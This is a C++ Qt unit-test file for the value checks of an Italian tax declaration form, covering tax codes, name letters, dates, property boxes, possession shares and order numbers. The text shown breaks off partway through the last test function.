// The checks that warn about a declaration's values: tax codes, dates, the boxes of the back and
// the order numbers. Each takes plain texts as the fields hold them; an empty expected problem
// means none.

#include "checks/dates.h"
#include "checks/formula.h"
#include "checks/order_numbers.h"
#include "checks/property_block.h"
#include "checks/tax_code.h"
#include "checks/tax_code_coherence.h"

#include <QtTest>

using namespace checks;

namespace {

// The problem as a table compares it: the message, or the empty text for none.
QString shown(const Problem &problem)
{
    // Qt counts a null QString and an empty one as equal, so the absent problem returned here
    // matches the "" written in the tables.
    return problem.value_or(QString());
}

// A fixed "today", so that no row changes meaning as the calendar moves on.
const QDate today(2026, 12, 16);

} // namespace

class TestChecks : public QObject {
    Q_OBJECT
private slots:
    void taxCode_data();
    void taxCode();
    void codeLetters_data();
    void codeLetters();
    void surnameAndNameAgainstCode_data();
    void surnameAndNameAgainstCode();
    void birthDateAgainstCode_data();
    void birthDateAgainstCode();
    void sexAgainstCode_data();
    void sexAgainstCode();
    void twoDigitYears_data();
    void twoDigitYears();
    void birthDate_data();
    void birthDate();
    void declarationDate_data();
    void declarationDate();
    void characteristic_data();
    void characteristic();
    void months_data();
    void months();
    void monthsWithinPossession_data();
    void monthsWithinPossession();
    void possessionShare_data();
    void possessionShare();
    void provinceAndPostcode_data();
    void provinceAndPostcode();
    void halfFilledBlock_data();
    void halfFilledBlock();
    void orderNumbersAcrossSheets_data();
    void orderNumbersAcrossSheets();
    void coOwnerOrderNumber_data();
    void coOwnerOrderNumber();
    void readAsFormula_data();
    void readAsFormula();
};

// clang-format off
void TestChecks::taxCode_data()
{
    QTest::addColumn<QString>("code");
    QTest::addColumn<QString>("problem");
    const QString length = QStringLiteral("codice fiscale di lunghezza errata");
    QTest::newRow("nothing typed") << "" << "";
    QTest::newRow("only spaces") << "   " << "";
    QTest::newRow("personal") << "RSSMRA80A01H501U" << "";
    QTest::newRow("lower case, spaces around") << " rssmra80a01h501u " << "";
    QTest::newRow("woman, day 52") << "BNCLRA85M52F205I" << "";
    QTest::newRow("woman, day 41") << "BNCLRA85M41F205C" << "";
    QTest::newRow("woman, day 71") << "BNCLRA85M71F205F" << "";
    QTest::newRow("namesake, last digit a letter") << "RSSMRA80A01H50MM" << "";
    QTest::newRow("namesake, every digit a letter") << "RSSMRAULALMHRLMD" << "";
    QTest::newRow("wrong check letter")
        << "RSSMRA80A01H501X" << "carattere di controllo errato (atteso U)";
    QTest::newRow("namesake keeping the first code's letter")
        << "RSSMRA80A01H50MU" << "carattere di controllo errato (atteso M)";
    QTest::newRow("check place holds a digit")
        << "RSSMRA80A01H5010" << "carattere di controllo errato (atteso U)";
    QTest::newRow("signs and digits") << "12345ABC!?XYZ098" << "lettere del cognome non valide";
    QTest::newRow("digit among the name's letters")
        << "RSSMR480A01H501U" << "lettere del nome non valide";
    QTest::newRow("accented letter") << "RSSMRÀ80A01H501U" << "lettere del nome non valide";
    QTest::newRow("year with a letter no namesake uses")
        << "RSSMRA8AA01H501U" << "anno di nascita non valido";
    QTest::newRow("month letter F") << "RSSMRA80F01H501U" << "mese di nascita non valido";
    QTest::newRow("month as a digit") << "RSSMRA80101H501U" << "mese di nascita non valido";
    QTest::newRow("day 00") << "RSSMRA80A00H501U" << "giorno di nascita non valido";
    QTest::newRow("day 32") << "RSSMRA80A32H501U" << "giorno di nascita non valido";
    QTest::newRow("day 40") << "RSSMRA80A40H501U" << "giorno di nascita non valido";
    QTest::newRow("day 72") << "RSSMRA80A72H501U" << "giorno di nascita non valido";
    QTest::newRow("place without its letter")
        << "RSSMRA80A011501U" << "codice del comune di nascita non valido";
    QTest::newRow("place with a letter no namesake uses")
        << "RSSMRA80A01H5A1U" << "codice del comune di nascita non valido";
    // Each character of its kind, the check letter right, and still no person's.
    const QString noDay = QStringLiteral("giorno di nascita inesistente (%1)");
    QTest::newRow("30 February") << "RSSMRA80B30H501X" << noDay.arg(QStringLiteral("30 febbraio"));
    QTest::newRow("a woman's 30 February") << "RSSMRA80B70H501B" << noDay.arg(QStringLiteral("30 febbraio"));
    QTest::newRow("31 April") << "RSSMRA80D31H501D" << noDay.arg(QStringLiteral("31 aprile"));
    QTest::newRow("29 February 1981")
        << "RSSMRA81B29H501R" << noDay.arg(QStringLiteral("29 febbraio 1981, anno non bisestile"));
    QTest::newRow("29 February 1981, namesake's digits")
        << "RSSMRAUMBNVHRLMX" << noDay.arg(QStringLiteral("29 febbraio 1981, anno non bisestile"));
    QTest::newRow("28 February 1981") << "RSSMRA81B28H501P" << "";
    QTest::newRow("29 February 2004") << "RSSMRA04B29H501C" << "";
    QTest::newRow("29 February 00 is 2000, a leap year") << "RSSMRA00B29H501Y" << "";
    QTest::newRow("29 February 1980, namesake's digits") << "RSSMRAULBNVHRLMW" << "";
    const QString noPlace = QStringLiteral("codice del comune di nascita inesistente (%1)");
    QTest::newRow("place letter N")
        << "RSSMRA80A01N501A" << noPlace.arg(QStringLiteral("N501: la lettera N non è in uso"));
    QTest::newRow("place letter Y")
        << "RSSMRA80A01Y501L" << noPlace.arg(QStringLiteral("Y501: la lettera Y non è in uso"));
    QTest::newRow("place letter N, namesake's digits")
        << "RSSMRA80A01NRLMY" << noPlace.arg(QStringLiteral("N501: la lettera N non è in uso"));
    QTest::newRow("place number 000")
        << "RSSMRA80A01H000J" << noPlace.arg(QStringLiteral("H000: il numero 000 non è in uso"));
    QTest::newRow("place number 000, namesake's digits")
        << "RSSMRA80A01HLLLA" << noPlace.arg(QStringLiteral("H000: il numero 000 non è in uso"));
    QTest::newRow("foreign state 000")
        << "RSSMRA80A01Z000B" << noPlace.arg(QStringLiteral("Z000: il numero 000 non è in uso"));
    QTest::newRow("first municipality, A001") << "RSSMRA80A01A001B" << "";
    QTest::newRow("last letter of municipalities, M") << "RSSMRA80A01M999L" << "";
    QTest::newRow("foreign state, Z404") << "RSSMRA80A01Z404R" << "";
    QTest::newRow("foreign state, Z127") << "LKSMRA80A01Z127G" << "";
    QTest::newRow("surname letters, X before a consonant")
        << "AXBMRA80A01H501G"
        << "lettere del cognome impossibili (AXB: una consonante dopo una vocale)";
    QTest::newRow("name letters, a vowel after the X that fills them")
        << "RSSAXA80A01H501Z"
        << "lettere del nome impossibili (AXA: una vocale dopo una X di riempimento)";
    QTest::newRow("X among the consonants") << "XVRFXO80A01H501I" << "";
    QTest::newRow("X filling a name") << "RSSMRX80A01H501R" << "";
    QTest::newRow("X filling every letter") << "RSSXXX80A01H501T" << "";
    QTest::newRow("company") << "01234567897" << "";
    QTest::newRow("company, doubled digits over 9") << "12345678903" << "";
    QTest::newRow("company, check digit 0") << "99999999990" << "";
    QTest::newRow("company, wrong check digit")
        << "01234567890" << "cifra di controllo errata (attesa 7)";
    QTest::newRow("company, two digits swapped")
        << "10234567897" << "cifra di controllo errata (attesa 8)";
    QTest::newRow("company, every digit zero")
        << "00000000000" << "codice di 11 cifre inesistente (prime sette cifre tutte zero)";
    QTest::newRow("company, first seven digits zero")
        << "00000001008" << "codice di 11 cifre inesistente (prime sette cifre tutte zero)";
    QTest::newRow("company, a 1 among the first seven") << "00000010009" << "";
    QTest::newRow("company code with a letter")
        << "0123456789A" << "codice di 11 caratteri con caratteri non numerici";
    QTest::newRow("15 characters") << "RSSMRA80A01H501" << length;
    QTest::newRow("17 characters") << "RSSMRA80A01H501UU" << length;
    QTest::newRow("10 digits") << "0123456789" << length;
    QTest::newRow("12 digits") << "012345678970" << length;
    QTest::newRow("a space inside") << "RSSMRA80 A01H501U" << length;
}
// clang-format on

void TestChecks::taxCode()
{
    QFETCH(QString, code);
    QTEST(shown(checkTaxCode(code, today)), "problem");
}

// clang-format off
void TestChecks::codeLetters_data()
{
    QTest::addColumn<QString>("surname");
    QTest::addColumn<QString>("fromSurname");
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("fromName");
    QTest::newRow("consonants enough") << "Rossi" << "RSS" << "Maria" << "MRA";
    QTest::newRow("four consonants or more: 1st, 3rd, 4th")
        << "Bianchi" << "BNC" << "Gianfranco" << "GFR";
    QTest::newRow("name of exactly four consonants") << "Rizzo" << "RZZ" << "Alberto" << "LRT";
    QTest::newRow("vowels after the consonants") << "Poli" << "PLO" << "Luca" << "LCU";
    QTest::newRow("X when letters run out") << "Fo" << "FOX" << "Al" << "LAX";
    QTest::newRow("apostrophe and space ignored") << "D'Amico" << "DMC" << "Marco Antonio" << "MCN";
    QTest::newRow("accents as plain vowels") << "Bò" << "BOX" << "Zoë" << "ZOE";
    QTest::newRow("accent after a consonant") << "Nicolò" << "NCL" << "Aurèlio" << "RLA";
    // Letters that carry no accent to split off count as the letter they are written on, or
    // as the two letters a ligature joins.
    QTest::newRow("Ł as L") << "Łukasz" << "LKS" << "Michał" << "MHL";
    QTest::newRow("Ø as O, Đ as D") << "Øre" << "ROE" << "Đuro" << "DRU";
    QTest::newRow("Ħ as H, ı as I") << "Ħal" << "HLA" << "Sıla" << "SLI";
    QTest::newRow("ð as D, ŀ as L") << "Guðrún" << "GDR" << "Paŀla" << "PLL";
    QTest::newRow("Æ as AE, Œ as OE") << "Ærø" << "RAE" << "Cœur" << "CRO";
    QTest::newRow("ß as SS, Þ as TH") << "Þór" << "THR" << "Weiß" << "WSS";
    QTest::newRow("Ŧ as T, Ŋ as N, ĸ as K") << "Ŧaŋ" << "TNA" << "ĸaa" << "KAA";
}
// clang-format on

void TestChecks::codeLetters()
{
    QFETCH(QString, surname);
    QFETCH(QString, name);
    QTEST(surnameLetters(surname), "fromSurname");
    QTEST(nameLetters(name), "fromName");
}

// clang-format off
void TestChecks::surnameAndNameAgainstCode_data()
{
    QTest::addColumn<QString>("code");
    QTest::addColumn<QString>("surname");
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("surnameProblem");
    QTest::addColumn<QString>("nameProblem");
    QTest::newRow("both match") << "RSSMRA80A01H501U" << "ROSSI" << "MARIO" << "" << "";
    QTest::newRow("match as typed in lower case")
        << "rssmra80a01h501u" << "Rossi" << "Mario" << "" << "";
    QTest::newRow("name of four consonants matches")
        << "GFRMCN99T30Z404T" << "Gaferi" << "Marco Antonio" << "" << "";
    QTest::newRow("namesake's code still matches")
        << "RSSMRAULALMHRLMD" << "Rossi" << "Maria" << "" << "";
    QTest::newRow("a letter without an accent of its own")
        << "LKSMRA80A01Z127G" << "ŁUKASZ" << "MARIO" << "" << "";
    QTest::newRow("surname of another")
        << "RSSMRA80A01H501U" << "Bianchi" << "Mario"
        << "il cognome non corrisponde al codice fiscale (BNC, nel codice RSS)" << "";
    QTest::newRow("name of another")
        << "RSSMRA80A01H501U" << "Rossi" << "Luca" << ""
        << "il nome non corrisponde al codice fiscale (LCU, nel codice MRA)";
    QTest::newRow("surname and name swapped")
        << "RSSMRA80A01H501U" << "Mario" << "Rossi"
        << "il cognome non corrisponde al codice fiscale (MRA, nel codice RSS)"
        << "il nome non corrisponde al codice fiscale (RSS, nel codice MRA)";
    QTest::newRow("nothing typed") << "RSSMRA80A01H501U" << "" << "  " << "" << "";
    QTest::newRow("only signs typed") << "RSSMRA80A01H501U" << "'" << "-" << "" << "";
    QTest::newRow("code with a wrong check letter")
        << "RSSMRA80A01H501X" << "Bianchi" << "Luca" << "" << "";
    QTest::newRow("company code") << "01234567897" << "Bianchi" << "Luca" << "" << "";
    QTest::newRow("no code") << "" << "Bianchi" << "Luca" << "" << "";
}
// clang-format on

void TestChecks::surnameAndNameAgainstCode()
{
    QFETCH(QString, code);
    QFETCH(QString, surname);
    QFETCH(QString, name);
    // A failed QTEST returns from the slot, so the name is not compared for a row whose surname
    // has already failed.
    QTEST(shown(checkSurnameAgainstTaxCode(code, surname)), "surnameProblem");
    QTEST(shown(checkNameAgainstTaxCode(code, name)), "nameProblem");
}

// clang-format off
void TestChecks::birthDateAgainstCode_data()
{
    QTest::addColumn<QString>("code");
    QTest::addColumn<QString>("day");
    QTest::addColumn<QString>("month");
    QTest::addColumn<QString>("year");
    QTest::addColumn<QString>("problem");
    const QString code = QStringLiteral("RSSMRA80A01H501U");
    const QString woman = QStringLiteral("BNCLRA85M52F205I");
    const QString differ =
        QStringLiteral("la data di nascita non corrisponde al codice fiscale (%1)");
    QTest::newRow("same date") << code << "01" << "01" << "80" << "";
    QTest::newRow("same date, one digit, four-digit year") << code << "1" << "1" << "1980" << "";
    QTest::newRow("woman, day less 40") << woman << "12" << "8" << "85" << "";
    QTest::newRow("woman, day 71 is the 31st") << "BNCLRA85M71F205F" << "31" << "08" << "85" << "";
    QTest::newRow("woman, day typed as in the code")
        << woman << "52" << "08" << "85" << differ.arg(QStringLiteral("giorno"));
    QTest::newRow("namesake's digits read") << "RSSMRAULALMHRLMD" << "01" << "01" << "80" << "";
    QTest::newRow("another day") << code << "02" << "01" << "80" << differ.arg(QStringLiteral("giorno"));
    QTest::newRow("another month") << code << "01" << "02" << "80" << differ.arg(QStringLiteral("mese"));
    QTest::newRow("another century is the same code") << code << "01" << "01" << "2080" << "";
    QTest::newRow("every part differs")
        << code << "15" << "06" << "81" << differ.arg(QStringLiteral("giorno, mese, anno"));
    QTest::newRow("only the year typed, differing")
        << code << "" << "" << "79" << differ.arg(QStringLiteral("anno"));
    QTest::newRow("nothing typed") << code << "" << "" << "" << "";
    QTest::newRow("unreadable box skipped") << code << "x" << "01" << "80" << "";
    QTest::newRow("code not valid") << "RSSMRA80A01H501X" << "15" << "06" << "81" << "";
}
// clang-format on

void TestChecks::birthDateAgainstCode()
{
    QFETCH(QString, code);
    QFETCH(QString, day);
    QFETCH(QString, month);
    QFETCH(QString, year);
    QTEST(shown(checkBirthDateAgainstTaxCode(code, day, month, year)), "problem");
}

// clang-format off
void TestChecks::sexAgainstCode_data()
{
    QTest::addColumn<QString>("code");
    QTest::addColumn<QString>("sex");
    QTest::addColumn<QString>("problem");
    QTest::newRow("man, M") << "RSSMRA80A01H501U" << "M" << "";
    QTest::newRow("man, F")
        << "RSSMRA80A01H501U" << "F" << "il sesso non corrisponde al codice fiscale (nel codice M)";
    QTest::newRow("woman, F") << "BNCLRA85M52F205I" << "F" << "";
    QTest::newRow("woman, M")
        << "BNCLRA85M52F205I" << "M" << "il sesso non corrisponde al codice fiscale (nel codice F)";
    QTest::newRow("woman day 41, M")
        << "BNCLRA85M41F205C" << "M" << "il sesso non corrisponde al codice fiscale (nel codice F)";
    QTest::newRow("woman day 71, f in lower case") << "BNCLRA85M71F205F" << "f" << "";
    // Day 31 is the highest for a man, as 41 is the lowest for a woman. The check letter is X
    // because the 3 adds 3 to the sum: 101 mod 26 is 23. It must be right, or the code would be
    // skipped as invalid and the row would prove nothing.
    QTest::newRow("man's last day, 31, F")
        << "RSSMRA80A31H501X" << "F" << "il sesso non corrisponde al codice fiscale (nel codice M)";
    QTest::newRow("nothing chosen") << "BNCLRA85M52F205I" << "" << "";
    QTest::newRow("code not valid") << "BNCLRA85M52F205X" << "M" << "";
}
// clang-format on

void TestChecks::sexAgainstCode()
{
    QFETCH(QString, code);
    QFETCH(QString, sex);
    QTEST(shown(checkSexAgainstTaxCode(code, sex)), "problem");
}

// clang-format off
void TestChecks::twoDigitYears_data()
{
    QTest::addColumn<QString>("typed");
    QTest::addColumn<int>("year"); // 0: not a year
    QTest::newRow("this century, past") << "03" << 2003;
    // The turning point is the year of the fixed today, 2026: two digits up to 26 belong to the
    // 2000s, and from 27 on to the 1900s. Changing that date means changing this row and the next.
    QTest::newRow("this year") << "26" << 2026;
    QTest::newRow("next year is last century") << "27" << 1927;
    QTest::newRow("00 is 2000") << "00" << 2000;
    QTest::newRow("99") << "99" << 1999;
    QTest::newRow("four digits as typed") << "1985" << 1985;
    // Only two or four digits make a year, so 3 is not taken for 2003.
    QTest::newRow("one digit") << "3" << 0;
    QTest::newRow("three digits") << "198" << 0;
    QTest::newRow("not digits") << "8a" << 0;
}
// clang-format on

void TestChecks::twoDigitYears()
{
    QFETCH(QString, typed);
    // An absent year becomes 0, which no valid row expects. The result has to be an int, because
    // QTEST requires the same type as the column.
    QTEST(yearOf(typed, today).value_or(0), "year");
}

// clang-format off
void TestChecks::birthDate_data()
{
    QTest::addColumn<QString>("day");
    QTest::addColumn<QString>("month");
    QTest::addColumn<QString>("year");
    QTest::addColumn<QString>("problem");
    const QString missing = QStringLiteral("data inesistente");
    QTest::newRow("nothing typed") << "" << "" << "" << "";
    QTest::newRow("a date") << "01" << "01" << "80" << "";
    QTest::newRow("29/02/2004") << "29" << "02" << "2004" << "";
    QTest::newRow("29/02/2003") << "29" << "02" << "2003" << missing;
    QTest::newRow("29/02/04") << "29" << "2" << "04" << "";
    QTest::newRow("29/02/03") << "29" << "2" << "03" << missing;
    // The year must be completed before the day is tested. 2000 is a leap year because 400 divides
    // it, while 1900, in the next row, is not.
    QTest::newRow("29/02/00 is 2000, a leap year") << "29" << "02" << "00" << "";
    QTest::newRow("29/02/1900") << "29" << "02" << "1900" << missing;
    QTest::newRow("31/02") << "31" << "02" << "80" << missing;
    QTest::newRow("31/04") << "31" << "04" << "80" << missing;
    QTest::newRow("30/04") << "30" << "04" << "80" << "";
    QTest::newRow("month 13") << "01" << "13" << "80" << missing;
    QTest::newRow("day 0") << "0" << "01" << "80" << missing;
    // The box wants the real day, so the 40 added for women in a tax code is not accepted here.
    QTest::newRow("woman's code day typed") << "52" << "08" << "85" << missing;
    // Three messages are kept apart: incomplete when some boxes are empty, not valid when a box
    // cannot be read as a number of the right form, and nonexistent when the numbers can be read
    // but name no day of the calendar.
    QTest::newRow("year missing") << "12" << "08" << "" << "data incompleta";
    QTest::newRow("only the day") << "12" << "" << "" << "data incompleta";
    QTest::newRow("a letter") << "1a" << "08" << "85" << "data non valida";
    QTest::newRow("three-digit year") << "12" << "08" << "985" << "data non valida";
}
// clang-format on

void TestChecks::birthDate()
{
    QFETCH(QString, day);
    QFETCH(QString, month);
    QFETCH(QString, year);
    QTEST(shown(checkBirthDate(day, month, year, today)), "problem");
}

// clang-format off
void TestChecks::declarationDate_data()
{
    QTest::addColumn<QString>("typed");
    QTest::addColumn<QString>("problem");
    const QString missing = QStringLiteral("data inesistente");
    const QString form = QStringLiteral("data da scrivere come gg/mm/aaaa");
    QTest::newRow("nothing typed") << "" << "";
    QTest::newRow("slashes") << "15/06/2003" << "";
    QTest::newRow("dashes") << "15-06-2003" << "";
    QTest::newRow("points") << "15.06.2003" << "";
    QTest::newRow("one-digit day and month") << "1/6/2003" << "";
    QTest::newRow("two-digit year") << "15/06/03" << "";
    QTest::newRow("29/02/2004") << "29/02/2004" << "";
    QTest::newRow("29/02/2003") << "29/02/2003" << missing;
    QTest::newRow("31/02/2003") << "31/02/2003" << missing;
    QTest::newRow("31/04/2003") << "31/04/2003" << missing;
    QTest::newRow("29/02/03") << "29.02.03" << missing;
    // The limit is the fixed today itself: that day is accepted and the following one is the first
    // to count as future.
    QTest::newRow("today") << "16/12/2026" << "";
    QTest::newRow("tomorrow") << "17/12/2026" << "data futura";
    QTest::newRow("next year") << "01/01/2027" << "data futura";
    // The two digits 26 must become 2026, giving today and no warning.
    QTest::newRow("two-digit year of today") << "16/12/26" << "";
    // Slash, dash and point are all accepted, but the same sign must stand in both places.
    QTest::newRow("two different signs") << "15/06-2003" << form;
    QTest::newRow("no signs") << "15062003" << form;
    QTest::newRow("three-digit year") << "15/06/200" << form;
    // The form is right, so the text is read as day 6 of month 15 and fails as a date, not as a
    // form.
    QTest::newRow("month first, as in English") << "06/15/2003" << missing;
    QTest::newRow("words") << "15 giugno 2003" << form;
}
// clang-format on

void TestChecks::declarationDate()
{
    QFETCH(QString, typed);
    QTEST(shown(checkDeclarationDate(typed, today)), "problem");
}

// clang-format off
void TestChecks::characteristic_data()
{
    QTest::addColumn<QString>("box");
    QTest::addColumn<QString>("problem");
    const QString range = QStringLiteral("caratteristica da 1 a 4");
    QTest::newRow("nothing typed") << "" << "";
    QTest::newRow("1") << "1" << "";
    QTest::newRow("4") << "4" << "";
    QTest::newRow("0") << "0" << range;
    QTest::newRow("5") << "5" << range;
    QTest::newRow("9") << "9" << range;
    QTest::newRow("12") << "12" << range;
    QTest::newRow("a letter") << "a" << range;
}
// clang-format on

void TestChecks::characteristic()
{
    QFETCH(QString, box);
    QTEST(shown(checkCharacteristic(box)), "problem");
}

// clang-format off
void TestChecks::months_data()
{
    QTest::addColumn<QString>("tens");
    QTest::addColumn<QString>("units");
    QTest::addColumn<int>("months"); // -1: not a number of months
    QTest::addColumn<QString>("problem");
    const QString range = QStringLiteral("mesi da 0 a 12");
    // An absent number has two causes. With both boxes empty there is nothing to report, but with
    // a letter, as in the last row, the range warning appears; checkMonths has to tell them apart.
    QTest::newRow("nothing typed") << "" << "" << -1 << "";
    QTest::newRow("1 and 2 are 12") << "1" << "2" << 12 << "";
    QTest::newRow("0 and 9") << "0" << "9" << 9 << "";
    QTest::newRow("only the second box") << "" << "5" << 5 << "";
    // Read by place: a digit left alone in the tens box prints as that many tens.
    QTest::newRow("only the first box: tens") << "5" << "" << 50 << range;
    QTest::newRow("2 and nothing: twenty") << "2" << "" << 20 << range;
    // An empty units box counts as 0, giving 10, which is within the range. The same rule makes 20
    // of a lone 2 and puts it out of range.
    QTest::newRow("1 and nothing: ten") << "1" << "" << 10 << "";
    QTest::newRow("0 and 0") << "0" << "0" << 0 << "";
    QTest::newRow("13") << "1" << "3" << 13 << range;
    QTest::newRow("99") << "9" << "9" << 99 << range;
    QTest::newRow("a letter") << "a" << "1" << -1 << range;
}
// clang-format on

void TestChecks::months()
{
    QFETCH(QString, tens);
    QFETCH(QString, units);
    QTEST(monthsOf(tens, units).value_or(-1), "months");
    QTEST(shown(checkMonths(tens, units)), "problem");
}

// clang-format off
void TestChecks::monthsWithinPossession_data()
{
    QTest::addColumn<QString>("tens");
    QTest::addColumn<QString>("units");
    QTest::addColumn<QString>("possessionTens");
    QTest::addColumn<QString>("possessionUnits");
    QTest::addColumn<QString>("problem");
    QTest::newRow("fewer") << "0" << "3" << "1" << "2" << "";
    // Equal months are allowed; only a greater number gives the warning.
    QTest::newRow("as many") << "1" << "2" << "1" << "2" << "";
    QTest::newRow("more") << "1" << "2" << "0" << "6" << "mesi oltre quelli di possesso (6)";
    QTest::newRow("more, the units alone")
        << "" << "7" << "" << "6" << "mesi oltre quelli di possesso (6)";
    // Both pairs are read by place, so this compares 10 with 6, not 1 with 6.
    QTest::newRow("a tens digit alone is tens") << "1" << "" << "0" << "6" << "mesi oltre quelli di possesso (6)";
    // Two zeros are a typed possession of no months and do set a limit, unlike the empty boxes of
    // the next row, which set none.
    QTest::newRow("more than none")
        << "" << "1" << "0" << "0" << "mesi oltre quelli di possesso (0)";
    QTest::newRow("possession not typed") << "1" << "2" << "" << "" << "";
    QTest::newRow("nothing typed") << "" << "" << "0" << "6" << "";
}
// clang-format on

void TestChecks::monthsWithinPossession()
{
    QFETCH(QString, tens);
    QFETCH(QString, units);
    QFETCH(QString, possessionTens);
    QFETCH(QString, possessionUnits);
    QTEST(shown(checkMonthsWithinPossession(tens, units, possessionTens, possessionUnits)), "problem");
}

// clang-format off
void TestChecks::possessionShare_data()
{
    QTest::addColumn<QString>("address");
    QTest::addColumn<QString>("value");
    QTest::addColumn<QString>("share");
    QTest::addColumn<QString>("problem");
    const QString address = QStringLiteral("VIA ROMA 1");
    const QString value = QStringLiteral("1.234,00");
    const QString zero = QStringLiteral("quota di possesso pari a zero");
    const QString over = QStringLiteral("quota di possesso oltre 100");
    QTest::newRow("whole") << address << value << "100" << "";
    QTest::newRow("half with decimals") << address << value << "50,5" << "";
    QTest::newRow("100 with zero decimals") << address << value << "100,00" << "";
    // The share is compared as a number, not by its length or its text, so 0100 is 100.
    QTest::newRow("leading zero") << address << value << "0100" << "";
    QTest::newRow("below one") << address << value << "0,5" << "";
    QTest::newRow("zero") << address << value << "0" << zero;
    QTest::newRow("zero with decimals") << address << value << "0,00" << zero;
    // The decimals must take part in the comparison: cut to a whole number, 100,01 would pass as
    // 100.
    QTest::newRow("over 100 by a decimal") << address << value << "100,01" << over;
    QTest::newRow("150") << address << value << "150" << over;
    QTest::newRow("missing") << address << value << "" << "quota di possesso mancante";
    // Either the address or the value is enough to make a property, and only then is a share
    // required and checked.
    QTest::newRow("only an address makes a property") << address << "" << "0" << zero;
    QTest::newRow("only a value makes a property")
        << "" << value << "" << "quota di possesso mancante";
    // A point is not accepted in a share, although the amounts in the value column use it to
    // separate thousands.
    QTest::newRow("not a number") << address << value << "1.000" << "quota di possesso non valida";
    QTest::newRow("comma alone") << address << value << "," << "quota di possesso non valida";
    // Without a property the share is not judged, so a zero left in an unused block gives no
    // warning.
    QTest::newRow("no property, zero") << "" << "" << "0" << "";
    QTest::newRow("no property, nothing typed") << " " << "" << "" << "";
}
// clang-format on

void TestChecks::possessionShare()
{
    QFETCH(QString, address);
    QFETCH(QString, value);
    QFETCH(QString, share);
    QTEST(shown(checkPossessionShare(share, holdsProperty(address, value))), "problem");
}

// clang-format off
void TestChecks::provinceAndPostcode_data()
{
    // One table serves two checks, and this flag chooses which of them the row goes to.
    QTest::addColumn<bool>("province"); // false: a postcode
    QTest::addColumn<QString>("box");
    QTest::addColumn<QString>("problem");
    const QString province = QStringLiteral("sigla della provincia non di due lettere");
    const QString postcode = QStringLiteral("CAP non di cinque cifre");
    QTest::newRow("province") << true << "RM" << "";
    QTest::newRow("province in lower case") << true << "rm" << "";
    QTest::newRow("province not typed") << true << "" << "";
    QTest::newRow("province of one letter") << true << "R" << province;
    QTest::newRow("province of digits") << true << "12" << province;
    // The accented letter makes two characters in all, so it is refused for not being a plain
    // letter, not for the length.
    QTest::newRow("province with an accent") << true << "RÀ" << province;
    QTest::newRow("postcode") << false << "00184" << "";
    QTest::newRow("postcode not typed") << false << "" << "";
    QTest::newRow("postcode of four digits") << false << "0018" << postcode;
    QTest::newRow("postcode with a letter") << false << "0018A" << postcode;
}
// clang-format on

void TestChecks::provinceAndPostcode()
{
    QFETCH(bool, province);
    QFETCH(QString, box);
    QTEST(shown(province ? checkProvince(box) : checkPostcode(box)), "problem");
}

// clang-format off
void TestChecks::halfFilledBlock_data()
{
    QTest::addColumn<QString>("address");
    QTest::addColumn<QString>("value");
    QTest::addColumn<QString>("problem");
    QTest::newRow("both") << "VIA ROMA 1" << "1.234,00" << "";
    QTest::newRow("neither") << "" << "" << "";
    QTest::newRow("spaces are nothing") << "  " << "" << "";
    QTest::newRow("address only") << "VIA ROMA 1" << "" << "indirizzo senza valore";
    QTest::newRow("value only") << "" << "1.234,00" << "valore senza indirizzo";
    // What counts is whether something is typed, not the amount, so 0 fills the value box.
    QTest::newRow("a value of zero is a value") << "VIA ROMA 1" << "0" << "";
}
// clang-format on

void TestChecks::halfFilledBlock()
{
    QFETCH(QString, address);
    QFETCH(QString, value);
    QTEST(shown(checkHalfFilledBlock(address, value)), "problem");
}

// clang-format off
void TestChecks::orderNumbersAcrossSheets_data()
{
    // The three blocks of each of two back sheets, in the declaration's order.
    QTest::addColumn<QStringList>("sheet1");
    QTest::addColumn<QStringList>("sheet2");
    QTest::addColumn<QList<int>>("repeated"); // places in both sheets together
    QTest::newRow("all different")
        << QStringList{QStringLiteral("1"), QStringLiteral("2"), QStringLiteral("3")} << QStringList{QStringLiteral("4"), QStringLiteral("5"), QStringLiteral("6")} << QList<int>{};
    QTest::newRow("empty blocks are not repeats")
        << QStringList{QStringLiteral("1"), QStringLiteral(""), QStringLiteral("")} << QStringList{QStringLiteral(""), QStringLiteral(" "), QStringLiteral("2")} << QList<int>{};
    QTest::newRow("on one sheet")
        << QStringList{QStringLiteral("1"), QStringLiteral("2"), QStringLiteral("1")} << QStringList{QStringLiteral("4"), QStringLiteral("5"), QStringLiteral("6")} << QList<int>{0, 2};
    QTest::newRow("across the sheets")
        << QStringList{QStringLiteral("1"), QStringLiteral("2"), QStringLiteral("3")} << QStringList{QStringLiteral("3"), QStringLiteral("4"), QStringLiteral("5")} << QList<int>{2, 3};
    QTest::newRow("leading zero is the same number")
        << QStringList{QStringLiteral("1"), QStringLiteral("2"), QStringLiteral("3")} << QStringList{QStringLiteral("01"), QStringLiteral("4"), QStringLiteral("5")} << QList<int>{0, 3};
    QTest::newRow("three times")
        << QStringList{QStringLiteral("7"), QStringLiteral(""), QStringLiteral("7")} << QStringList{QStringLiteral("8"), QStringLiteral("7"), QStringLiteral("")} << QList<int>{0, 2, 4};
}
// clang-format on

void TestChecks::orderNumbersAcrossSheets()
{
    QFETCH(QStringList, sheet1);
    QFETCH(QStringList, sheet2);
    QFETCH(QList<int>, repeated);
    // The sheets are joined before the check, because a repeat across sheets shows only when all
    // the blocks are seen together.
    const std::vector<Problem> problems = checkOrderNumbers(sheet1 + sheet2);
    // There must be one result for each block, empty ones included, since a result is matched to
    // its block only by position. Comparing the sizes first also stops a short list from passing
    // unnoticed in the loop.
    QCOMPARE(problems.size(), std::size_t(sheet1.size() + sheet2.size()));
    for (int at = 0; at < int(problems.size()); ++at)
        QCOMPARE(shown(problems[std::size_t(at)]),
                 repeated.contains(at) ? QStringLiteral("numero d'ordine ripetuto") : QString());
}

// clang-format off
void TestChecks::coOwnerOrderNumber_data()
{
    QTest::addColumn<QString>("number");
    QTest::addColumn<QString>("problem");
    QTest::newRow("on the first sheet") << "2" << "";
    QTest::newRow("on the second sheet") << "5" << "";
    // 05 must find the 5 on the second sheet, so this search ignores leading zeros too.
    QTest::newRow("with a leading zero") << "05" << "";
    QTest::newRow("nothing typed") << "" << "";
    QTest::newRow("no such property") << "9" << "nessun immobile con numero d'ordine 9";
    // The last block of the second sheet is empty. If an empty text were read as 0, this number
    // would wrongly find it.
    QTest::newRow("an empty block is no property")
        << "0" << "nessun immobile con numero d'ordine 0";
}
// clang-format on

void TestChecks::coOwnerOrderNumber()
{
    QFETCH(QString, number);
